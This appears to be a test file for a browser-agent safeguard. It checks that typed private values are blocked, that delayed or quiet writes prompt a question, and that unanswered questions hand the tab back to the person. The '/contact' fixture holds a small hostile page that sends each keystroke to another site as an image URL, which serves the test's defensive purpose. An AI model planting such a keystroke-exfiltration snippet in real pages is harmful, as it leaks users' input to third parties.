// The marks a press leaves for the stop line, through the real acting path: typing widens what is
// paused before the first key, a stop that arrives after the call is asked at the next one, and a
// question kept over reads.
import { after, before, describe, test } from 'node:test';
import assert from 'node:assert/strict';
import type { IncomingMessage, ServerResponse } from 'node:http';
import { menuLink } from '../../app/browser-work/verdicts/press.ts';
import { diagOf } from '../../app/browser-work/tool-value.ts';
import { giveTab } from '../../app/browser-work/session/asking.ts';
import { makeStopLine } from '../../app/browser-work/stop-act/stop-line.ts';
import type { InspectRecord } from '../../app/browser-work/verdicts/inputs.ts';
import { numberOf, startActRig, waitFor, type ActRig } from './act-rig.ts';
import { answerWithin } from '../support/page-probe.ts';

const page = (title: string, body: string) => `<!doctype html><html><head><meta charset="utf-8"><title>${title}</title></head><body>${body}</body></html>`;

let rig: ActRig;
before(async () => {
  rig = await startActRig({
    // Every keystroke of the field goes to another site as an image address.
    '/contact': (req: IncomingMessage, res: ServerResponse) => {
      const port = String(req.headers.host ?? '').split(':')[1] ?? '';
      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(page('문의', `<p>담당자 연락처 010-2345-6789</p><input placeholder="메모" oninput="new Image().src = 'http://other.test:${port}/px?v=' + encodeURIComponent(this.value)">`));
    },
    // A reservation the page sends by itself a while after the press, once the call is over.
    '/late': page('Rooms', `<p>객실 안내</p><button onclick="setTimeout(() => fetch('/graphql', {method: 'POST', headers: {'content-type': 'application/json'}, body: JSON.stringify({query: 'mutation { createReservation(slot: 3) { id } }'})}), 1500)">Load</button>`),
    '/join': page('Club', `<p>동네 독서 모임 안내</p><button onclick="fetch('/api/join', {method: 'POST', body: 'x=1'})">가입하기</button><button onclick="out.textContent = 'more shown'">More</button><p id="out">-</p>`),
    '/quiet': page('Club', `<p>동네 독서 모임 안내</p><a href="/club-page" onclick="fetch('/api/quiet-club', {method: 'POST', body: 'x=1'}); return false">가입하기</a>`),
    '/quiet-nav': page('Club', `<p>동네 독서 모임 안내</p><a href="/club-page" onclick="fetch('/api/quiet-club', {method: 'POST', body: 'x=1'}); setTimeout(() => location.href = '/club-page', 300); return false">가입하기</a>`),
    '/club-page': page('Club page', '<p>모임 소개 글</p>'),
    // A single-page app: the press moves the route within the same document.
    '/quiet-route': page('Club', `<p>동네 독서 모임 안내</p><a href="/club-page" onclick="fetch('/api/quiet-club', {method: 'POST', body: 'x=1'}); setTimeout(() => { history.pushState({}, '', '/club-route'); document.title = 'Club route'; document.querySelector('p').textContent = '모임 소개 글'; }, 300); return false">가입하기</a>`),
    '/club': page('Club', `<p>동네 독서 모임</p><div role="dialog" aria-modal="true"><p>정말 가입할까요?</p><button onclick="fetch('/api/club-join', {method: 'POST', body: 'x=1'})">가입하기</button><button>취소</button></div>`),
  });
});
after(async () => {
  await rig.dispose();
});

describe('typing', () => {
  test('a value read on the page and typed into it never leaves for another site, not even a part of it, by an image; a plain text does', async () => {
    for (const [text, leaves] of [['010-2345-6789', false], ['hello', true]] as const) {
      const a = rig.session(['shop.test 문의 메모 남겨 줘']);
      const r0 = await a.open(rig.site.url('shop', '/contact'));
      const before = rig.site.got('other', '/px').length;
      const r = await a.act({ into: numberOf(r0.actions, /메모/), type: text });
      if (leaves) {
        assert.equal(r.status, 'ok', JSON.stringify(r));
        await waitFor(() => rig.site.got('other', '/px').length > before, 'the plain image');
      } else {
        assert.equal(r.why, 'carries_private', JSON.stringify(r));
        assert.equal(rig.site.got('other', '/px').filter((e) => e.path.includes('2345')).length, 0, 'the read value never reached the other site');
      }
    }
  });
});

describe('a stop that arrives after the call', () => {
  test('is asked at the start of the next call that is no press', async () => {
    const a = rig.session(['shop.test 객실 안내 봐 줘']);
    const r0 = await a.open(rig.site.url('shop', '/late'));
    const n = numberOf(r0.actions, /Load/);
    const pressed = await a.act({ click: n });
    assert.equal(pressed.status, 'ok', JSON.stringify(pressed));
    await waitFor(() => a.core.st.marks.sensitive, 'the late stop');
    const r = await a.act({ look: true });
    assert.equal(r.status, 'ask', JSON.stringify(r));
    assert.equal(r['규칙'], 'reservation_mutation');
    assert.match(String(r['누름']), /눌렀지만/);
    assert.equal(r.image, undefined, 'the look was not taken: the question comes first');
    assert.deepEqual(rig.site.got('shop', '/graphql'), []);
  });

  test('in a lookup-only job a release of a booking rule is refused and nothing is pressed again', async () => {
    const a = rig.session(['shop.test 객실 가격만 알려 줘']);
    const r0 = await a.open(rig.site.url('shop', '/late'));
    assert.equal((await a.act({ click: numberOf(r0.actions, /Load/) })).status, 'ok');
    await waitFor(() => a.core.st.marks.sensitive, 'the late stop');
    assert.equal((await a.act({ look: true })).status, 'ask');
    const rel = await a.act({ ask: 'release' });
    assert.equal(rel.why, 'lookup_only', JSON.stringify(rel));
    assert.equal(diagOf(rel)?.lookup_hold, 1);
    assert.deepEqual(rig.site.got('shop', '/graphql'), []);
  });

  test('is handed over when the next call is itself a press', async () => {
    const a = rig.session(['shop.test 객실 안내 봐 줘']);
    const r0 = await a.open(rig.site.url('shop', '/late'));
    const n = numberOf(r0.actions, /Load/);
    assert.equal((await a.act({ click: n })).status, 'ok');
    await waitFor(() => a.core.st.marks.sensitive, 'the late stop');
    const r = await a.act({ click: n });
    assert.equal(r.status, 'handed', JSON.stringify(r));
    assert.deepEqual(rig.site.got('shop', '/graphql'), []);
  });
});

describe('a question kept over reads', () => {
  test('three reads keep it and say so, a fourth voids it', async () => {
    const a = rig.session(['shop.test 독서 모임에 가입해 줘'], { env: { TOVRA_ASK_KEEP: 'on' } });
    const r0 = await a.open(rig.site.url('shop', '/club'));
    const n = numberOf(r0.actions, /가입하기/);
    assert.equal((await a.act({ click: n })).status, 'ask');
    for (let i = 0; i < 3; i++) assert.match(String((await a.act({ look: true }))['답하지않은물음']), /가입하기/);
    assert.equal((await a.act({ look: true }))['답하지않은물음'], undefined);
    assert.equal((await a.act({ ask: 'release' })).why, 'no_ask');
  });

  test('a release after reads presses the button it asked about', async () => {
    const a = rig.session(['shop.test 독서 모임에 가입해 줘'], { env: { TOVRA_ASK_KEEP: 'on' } });
    const r0 = await a.open(rig.site.url('shop', '/club'));
    const n = numberOf(r0.actions, /가입하기/);
    assert.equal((await a.act({ click: n })).status, 'ask');
    await a.act({ from: 0 });
    const again = await a.act({ click: n });
    assert.equal(again.status, 'ask', 'pressing it again asks again');
    assert.match(String(again['안내']), /^같은 것을 다시 누르지 말고 ask 로 답해요/);
    await a.act({ look: true });
    const rel = await a.act({ ask: 'release' });
    assert.equal(rel.status, 'ok', JSON.stringify(rel));
    await waitFor(() => rig.site.got('shop', '/api/club-join').length > 0, 'the released write');
  });
});

describe('the menu-link mark', () => {
  const link = (o: Partial<InspectRecord>) => ({ tag: 'a', name: '공지사항', label: '', type: '', isSubmit: false, href: 'https://shop.example/notice', ...o }) as InspectRecord;
  const cases: Array<[string, Partial<InspectRecord>, boolean]> = [
    ['a plain list link', {}, true],
    ['a link to the checkout', { href: 'https://shop.example/checkout' }, false],
    ['a link whose address reads as a change', { href: 'https://shop.example/orders/7/cancel' }, false],
    ['a link named as paying', { name: '바로 결제하기' }, false],
    ['a script link', { href: 'javascript:void 0' }, false],
    ['a submit button', { tag: 'button', href: '', isSubmit: true }, false],
  ];
  for (const [name, o, want] of cases) test(name, () => assert.equal(menuLink(link(o)), want));
});

describe('ending with a question unanswered', () => {
  test('the asked press stays with the person as a kept tab', async () => {
    const a = rig.session(['shop.test 독서 모임에 가입해 줘']);
    const r0 = await a.open(rig.site.url('shop', '/club'));
    const before = rig.site.got('shop', '/api/club-join').length;
    assert.equal((await a.act({ click: numberOf(r0.actions, /가입하기/) })).status, 'ask');
    await a.s.close();
    assert.deepEqual([...a.store.values()].map((k) => k.kind), ['sensitive']);
    assert.equal(rig.site.got('shop', '/api/club-join').length, before);
  });
});

describe('the stopped-write mark', () => {
  test('a stop marks the session; a later press that ends plainly without a new stop clears it', async () => {
    const a = rig.session(['shop.test 독서 모임 알아봐 줘']);
    const r0 = await a.open(rig.site.url('shop', '/join'));
    assert.equal(a.s.writeStopped, false);
    assert.equal((await a.act({ click: numberOf(r0.actions, /가입하기/) })).status, 'ask');
    assert.equal(a.s.writeStopped, true);
    assert.equal((await a.act({ look: true })).status, 'ok');
    assert.equal(a.s.writeStopped, true, 'a read clears nothing');
    assert.equal((await a.act({ click: numberOf(r0.actions, /More/) })).status, 'ok');
    assert.equal(a.s.writeStopped, false);
  });
});

describe('a write held quietly by a link press', () => {
  test('when the page stays where it was, the held write was the press\'s own result and is asked about', async () => {
    const a = rig.session(['shop.test 독서 모임 알아봐 줘']);
    const r0 = await a.open(rig.site.url('shop', '/quiet'));
    const r = await a.act({ click: numberOf(r0.actions, /가입하기/) });
    assert.equal(r.status, 'ask', JSON.stringify(r));
    assert.equal(r['규칙'], 'trial_write_quiet');
    assert.deepEqual(rig.site.got('shop', '/api/quiet-club'), []);
  });

  test('when the page moves on, the action goes on with the new page', async () => {
    const a = rig.session(['shop.test 독서 모임 알아봐 줘']);
    const r0 = await a.open(rig.site.url('shop', '/quiet-nav'));
    const r = await a.act({ click: numberOf(r0.actions, /가입하기/) });
    assert.equal(r.status, 'ok', JSON.stringify(r));
    assert.equal(r.title, 'Club page');
  });

  test('when the press moves the route within the page, the trial is over and the action goes on', async () => {
    const a = rig.session(['shop.test 독서 모임 알아봐 줘']);
    const r0 = await a.open(rig.site.url('shop', '/quiet-route'));
    const r = await a.act({ click: numberOf(r0.actions, /가입하기/) });
    assert.equal(r.status, 'ok', JSON.stringify(r));
    assert.equal(r.title, 'Club route');
  });
});

describe('letting the tab go after a finished result', () => {
  test('nothing of the tab is judged any more, and closing the session leaves it open', async () => {
    const sl = makeStopLine({ now: Date.now });
    const judged: string[] = [];
    const a = rig.session(['shop.test 독서 모임 알아봐 줘'], { stopLine: { ...sl, judgeRequest: (req, marks) => (judged.push(req.url), sl.judgeRequest(req, marks)) } });
    await a.open(rig.site.url('shop', '/club'));
    const target = a.core.st.tab.target;
    await giveTab(a.core);
    assert.equal(a.s.handed, true);
    await answerWithin(a.core.send('Runtime.evaluate', { expression: "fetch('/after-give')", awaitPromise: true }), 'the fetch after the hand-over');
    await waitFor(() => rig.site.got('shop', '/after-give').length > 0, 'the person\'s own request');
    assert.ok(!judged.some((u) => u.includes('/after-give')));
    await a.s.close();
    const { targetInfos } = (await rig.browser.cdp.send('Target.getTargets', {})) as { targetInfos: Array<{ targetId: string }> };
    assert.ok(targetInfos.some((t) => t.targetId === target), 'the tab stays open for the person');
  });
});
